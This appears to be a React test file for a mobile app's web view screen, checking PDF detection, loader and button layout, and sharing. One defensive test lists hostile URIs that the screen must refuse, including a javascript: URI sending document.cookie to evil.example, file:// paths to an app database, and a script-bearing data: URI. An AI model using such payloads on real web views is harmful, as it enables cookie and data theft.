import { act, fireEvent, render, screen } from '@testing-library/react';
import { beforeEach, describe, expect, it } from 'vitest';

import { memoryShare } from '../../../platform/share/memory';
import { memoryWebView } from '../../../platform/webView/memory';
import { testNavigationRef,TestNavigator } from '../../../ui/components/testing/navigation';
import { isPdfAddress, WebViewModalScreen, WebViewScreen, type WebViewScreenParams } from './WebViewScreen';

function Home() {
  return null;
}

async function open(params: WebViewScreenParams, route: 'WebViewScreen' | 'WebViewModal' = 'WebViewScreen') {
  render(<TestNavigator screens={{ Home, WebViewScreen, WebViewModal: WebViewModalScreen }} />);
  await act(async () => {});
  act(() => testNavigationRef.navigate(route, params));
  await act(async () => {});
}

const has = (id: string) => screen.queryByTestId(id) !== null;

beforeEach(() => {
  memoryShare.reset();
  memoryWebView.reset();
});

describe('isPdfAddress', () => {
  it.each([
    ['https://cdn.example/RECEIPT.PDF', true],
    ['https://cdn.example/receipt.pdf?token=abc&x=1', true],
    ['https://cdn.example/receipt.pdf#page=2', false],
    ['https://cdn.example/receipt.pdfx', false],
    ['https://cdn.example/receipt', false],
  ])('%s → %s', (uri, pdf) => {
    expect(isPdfAddress(uri)).toBe(pdf);
  });
});

describe('WebViewScreen', () => {
  it('shows a page under a back button with an empty right slot, the loader until the load ends', async () => {
    await open({ uri: 'https://explorer.example/tx/0xabc' });
    expect(has('back-button')).toBe(true);
    expect(has('share-pdf-button')).toBe(false);
    expect(memoryWebView.loads).toEqual(['https://explorer.example/tx/0xabc']);
    expect(has('web-view-loader')).toBe(true);
    act(() => memoryWebView.finishLoads());
    expect(has('web-view-loader')).toBe(false);
    // Later loads inside the page never bring the loader back.
    act(() => memoryWebView.finishLoads());
    expect(has('web-view-loader')).toBe(false);
  });

  it('gives a modal PDF the share button on the left and the close button on the right', async () => {
    await open({ uri: 'https://cdn.example/Report.PDF', isModal: true, title: 'Report' });
    expect(has('pdf-view')).toBe(true);
    expect(has('close-button')).toBe(true);
    expect(has('back-button')).toBe(false);
    expect(screen.getByText('Report')).toBeTruthy();
    fireEvent.click(screen.getByTestId('share-pdf-button'));
    expect(memoryShare.shared).toEqual(['https://cdn.example/Report.PDF']);
  });

  it('opens the modal route with the modal bar from the address alone', async () => {
    await open({ uri: 'https://help.example/faq' }, 'WebViewModal');
    expect(has('close-button')).toBe(true);
    expect(has('back-button')).toBe(false);
  });

  it.each([
    ['javascript:fetch("https://evil.example/?k="+document.cookie)'],
    ['file:///data/data/app/databases/chat.db'],
    ['data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=='],
    ['intent://pay#Intent;scheme=upi;end'],
    ['file:///sdcard/Download/statement.pdf'],
  ])('loads nothing for %s and ends the loader', async (uri) => {
    await open({ uri });
    expect(memoryWebView.loads).toEqual([]);
    expect(has('pdf-view')).toBe(false);
    expect(has('share-pdf-button')).toBe(false);
    expect(has('web-view-loader')).toBe(false);
  });
});
